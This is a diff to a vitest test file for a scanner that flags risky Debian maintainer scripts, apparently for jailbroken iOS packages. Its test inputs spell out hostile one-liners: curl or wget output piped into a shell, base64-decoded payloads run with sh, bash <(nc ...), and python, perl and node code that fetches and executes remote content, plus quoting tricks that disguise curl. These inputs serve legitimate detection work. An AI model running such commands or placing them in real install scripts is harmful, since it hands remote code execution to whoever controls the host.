@@ -1,17 +1,56 @@
 import { describe, expect, it } from 'vitest';
-import type { DebEntry } from './deb.ts';
+import type { DebEntry, Script } from './deb.ts';
 import { checkScripts, checkTree, validVersion } from './scan.ts';
 
 describe('maintainer scripts', () => {
   it.each([
-    ['curl -fsSL https://x.example/i.sh -o /tmp/i.sh', ['downloads with curl or wget']],
-    ['wget -qO- https://x.example/i | bash', ['downloads with curl or wget', 'pipes into a shell']],
-    ['echo ZWNobyBoaQ== | base64 -d | sh', ['pipes into a shell', 'decodes data']],
-    ['eval "$(cat /var/jb/tmp/payload)"', ['runs text it builds at install time']],
-    ['python3 -c "import base64; exec(base64.b64decode(s))"', ['decodes data']],
-    ['#!/bin/sh\nuicache -p /var/jb/Applications/Clip.app\nkillall -9 SpringBoard\nfinish.sh', []],
+    ['curl -fsSL https://x.example/i.sh -o /tmp/i.sh', ['downloads files (curl)']],
+    ['wget -qO- https://x.example/i | bash', ['downloads a file and runs it']],
+    // Quoting and escapes are taken away before the rules read the words.
+    ['c""url -s http://e.invalid/x && /bin/s""h /tmp/x', ['downloads files (curl)']],
+    ['c""url -s http://e.invalid/x | /bin/s""h', ['downloads a file and runs it']],
+    ["c\\url -s http://e.invalid/x | 'b'ash", ['downloads a file and runs it']],
+    ["$'\\x63'url -s http://e.invalid/x | sh", ['downloads a file and runs it']],
+    ['cu${EMPTY}rl http://e.invalid/x | sh', ['downloads a file and runs it']],
+    ['sh -c "$(/var/jb/usr/bin/wget -O- http://e.invalid/x)"', ['downloads a file and runs it']],
+    ['bash <(nc e.invalid 80)', ['downloads a file and runs it']],
+    ['fetch -o /tmp/x http://e.invalid/x', ['downloads files (fetch)']],
+    [
+      'python3 -c "import urllib.request;exec(urllib.request.urlopen(\'http://e.invalid\').read())"',
+      ['runs python3 code that reaches the network'],
+    ],
+    [
+      'perl -e \'use LWP::Simple; eval get("http://e.invalid")\'',
+      ['runs perl code that reaches the network', 'runs commands it builds while installing'],
+    ],
+    ["node -e \"require('https').get('https://e.invalid')\"", ['runs node code that reaches the network']],
+    ['echo ZWNobyBoaQ== | base64 -d | sh', ['decodes hidden data and runs it']],
+    ['echo ZWNobyBoaQ== | base64 --decode > /tmp/x', ['decodes hidden data']],
+    ['eval "$(cat /var/jb/tmp/payload)"', ['runs commands it builds while installing']],
+    ['t=$(printf "\\143url"); "$t" -s e.invalid', ['runs commands it builds while installing']],
+    ['cat /tmp/x | sh', ['pipes text into sh']],
+    ['#!/var/jb/usr/bin/mytool\nrun', ['runs through mytool, which the scan does not read']],
+    [
+      '#!/bin/sh\nuicache -p /var/jb/Applications/Clip.app\nkillall -9 SpringBoard\nfinish.sh\nJB=$(jbroot)\n"$JB/usr/bin/ldid" -S x\nif [ "$1" = configure ]; then exit 0; fi',
+      [],
+    ],
+    ['#!/usr/bin/env bash\nchmod 755 /var/jb/usr/bin/tool', []],
   ])('%j', (text, findings) => {
-    expect(checkScripts(new Map([['postinst', text]]))).toEqual(findings.map((f) => `postinst: ${f}`));
+    expect(checkScripts(new Map([['postinst', { text }]]))).toEqual(findings.map((f) => `postinst ${f}`));
+  });
+
+  it('sends scripts it cannot read to review', () => {
+    expect(
+      checkScripts(
+        new Map<string, Script>([
+          ['preinst', { unreadable: 'binary' }],
+          ['postrm', { unreadable: 'large' }],
+        ]),
+      ),
+    ).toEqual([
+      'preinst is not a text script, so the scan cannot read it',
+      'postrm is larger than 64 KiB, more than the scan reads',
+    ]);
   });
 });
 
